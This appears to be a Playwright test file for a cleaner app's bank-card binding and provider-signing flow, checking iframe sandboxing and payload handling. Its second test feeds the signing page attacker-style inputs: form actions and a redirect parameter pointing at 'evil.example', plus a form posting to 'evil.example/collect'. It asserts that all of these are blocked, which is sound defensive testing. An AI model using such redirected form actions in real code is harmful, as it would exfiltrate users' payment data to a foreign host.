import { expect, test, type Page } from '@playwright/test'
import { openApp, signIn, sim, snap, watchToasts } from './helpers'

const ENTRY = 'pages/login/iosPrivacy'
const HOME = 'pages/home/index'
const BIND = 'pages/my/wallet/bankCard/bind'
const WITHOUT_CARD = '13800000003'
const CARD = '6222020200005555'
const PHONE = '13800000003'
const SIGNING_PATH = '/cmsmeraccess/trans/service.do'
const GO_SIGN = '/hybrid/html/goSign.html'

const top = (page: Page) => page.locator('[data-active="true"]')

test('a cleaner without a card is sent to binding, binds, signs on the provider page and goes online', async ({ page }) => {
  const errors: string[] = []
  page.on('pageerror', (err) => errors.push(err.message))
  const consoleLines: string[] = []
  page.on('console', (m) => consoleLines.push(m.text()))
  const addresses: string[] = []
  page.on('request', (r) => addresses.push(r.url()))

  await openApp(page)
  await signIn(page, WITHOUT_CARD)
  const s = sim(page)
  await s.open('/' + HOME)
  await expect(top(page).getByText('滨江花园小区')).toBeVisible()

  await top(page).getByRole('button', { name: '上线', exact: true }).click()
  await expect.poll(() => s.stack()).toEqual([ENTRY, HOME, BIND])
  await expect(top(page)).toContainText('请添加李娜银行卡')

  await top(page).getByPlaceholder('请输入银行卡号').fill(CARD)
  await top(page).getByPlaceholder('请输入预留手机号').fill(PHONE)
  await snap(page, 'bank-card-bind-filled')
  const toasts = await watchToasts(page)
  const bound = page.waitForResponse((r) => r.url().endsWith('/rest/app/cleanerManagement/bindBankCardNumber'))
  const signed = page.waitForRequest((r) => new URL(r.url()).pathname === SIGNING_PATH)
  await top(page).locator('.card-button').click()

  const payload = ((await (await bound).json()) as { data: { data: string } }).data.data
  for (const ch of ['=', '&', '+', '%']) expect(payload).toContain(ch)
  const provider = new URL((await signed).url())
  expect([...provider.searchParams.keys()]).toEqual(['data'])
  expect(provider.searchParams.get('data')).toBe(payload)

  const frame = page.frameLocator('#custom-webview')
  await expect(frame.getByText('签约已完成，请返回APP')).toBeVisible()
  await snap(page, 'bank-card-signed')

  // The signing view is sandboxed: no way into the app, and no navigation of the app away.
  const view = page.frames().find((f) => new URL(f.url()).pathname === SIGNING_PATH)!
  expect(await page.locator('#custom-webview').getAttribute('sandbox')).toBe('allow-scripts allow-forms')
  expect(
    await view.evaluate(() => {
      const tries: string[] = []
      for (const probe of [() => window.parent.document.title, () => localStorage.length, () => (window.top!.location.href = '/')]) {
        try {
          probe()
          tries.push('reached')
        } catch {
          tries.push('blocked')
        }
      }
      return tries
    }),
  ).toEqual(['blocked', 'blocked', 'blocked'])

  await expect.poll(toasts).toContain('绑定成功!')
  await expect.poll(() => s.stack(), { timeout: 5000 }).toEqual([ENTRY, HOME])

  // The hub refreshes the cleaner's record when it shows again.
  await expect
    .poll(() => page.evaluate(() => JSON.parse(localStorage.getItem('userInfo') ?? '{}')))
    .toMatchObject({ isBind: 1, isSign: 1, bankCardNumber: CARD })
  await top(page).getByRole('button', { name: '上线', exact: true }).click()
  await expect.poll(toasts).toContain('上线成功')
  await expect(top(page).getByRole('button', { name: '下线', exact: true })).toBeVisible()
  await snap(page, 'bank-card-online')

  await s.open('/pages/my/wallet/bankCard/index')
  await expect(top(page).getByText('6222 **** **** 5555')).toBeVisible()
  await expect(top(page).getByText('已签约')).toBeVisible()
  await expect(top(page).getByText('添加银行卡')).toHaveCount(0)
  await snap(page, 'bank-card-list')

  // The payload went to the provider only in the form's own GET, never in the local page's address.
  const inAddresses = addresses.filter(
    (a) => a.includes(encodeURIComponent(payload)) || a.includes(new URLSearchParams({ data: payload }).toString()),
  )
  expect(inAddresses.map((a) => new URL(a).pathname)).toEqual([SIGNING_PATH])
  expect(addresses.filter((a) => a.includes(GO_SIGN)).every((a) => new URL(a).search === '')).toBe(true)
  for (const secret of [CARD, payload]) expect(consoleLines.join('\n')).not.toContain(secret)
  expect(errors).toEqual([])
})

test('the signing page sends nothing to a foreign endpoint, nor without a payload, and its policy stops other forms', async ({ page }) => {
  await openApp(page)
  const toProvider: string[] = []
  page.on('request', (r) => {
    if (new URL(r.url()).pathname === SIGNING_PATH || r.url().startsWith('https://evil.example')) toProvider.push(r.url())
  })

  /** The page in a frame like the app's signing view, given one message once loaded. */
  const frameWith = (message: unknown) =>
    page.evaluate(
      ({ message, url }) =>
        new Promise<void>((resolve) => {
          const frame = document.createElement('iframe')
          frame.setAttribute('sandbox', 'allow-scripts allow-forms')
          frame.className = 'probe'
          frame.src = url
          frame.addEventListener(
            'load',
            () => {
              if (message !== null) frame.contentWindow!.postMessage(message, '*')
              resolve()
            },
            { once: true },
          )
          document.body.appendChild(frame)
        }),
      { message, url: GO_SIGN },
    )

  const own = new URL(SIGNING_PATH, page.url()).href
  for (const message of [
    { sign: 'a=1&b=2', action: 'https://evil.example' + SIGNING_PATH },
    { sign: 'a=1&b=2', action: own + '?next=https://evil.example' },
    { action: own },
    { sign: '', action: own },
  ]) {
    await frameWith(message)
  }
  const frames = page.frames().filter((f) => f !== page.mainFrame())
  expect(frames).toHaveLength(4)
  for (const f of frames) await expect(f.getByText('签约信息无效，请返回后重试')).toBeVisible()

  // A form the page's own script did not make is stopped by the policy, too.
  await frameWith(null)
  const bare = page.frames().at(-1)!
  const violated = await bare.evaluate(
    () =>
      new Promise<string>((resolve) => {
        document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective))
        const form = document.createElement('form')
        form.action = 'https://evil.example/collect'
        document.body.appendChild(form)
        form.submit()
      }),
  )
  expect(violated).toBe('form-action')
  await page.waitForTimeout(300)
  expect(toProvider).toEqual([])
})
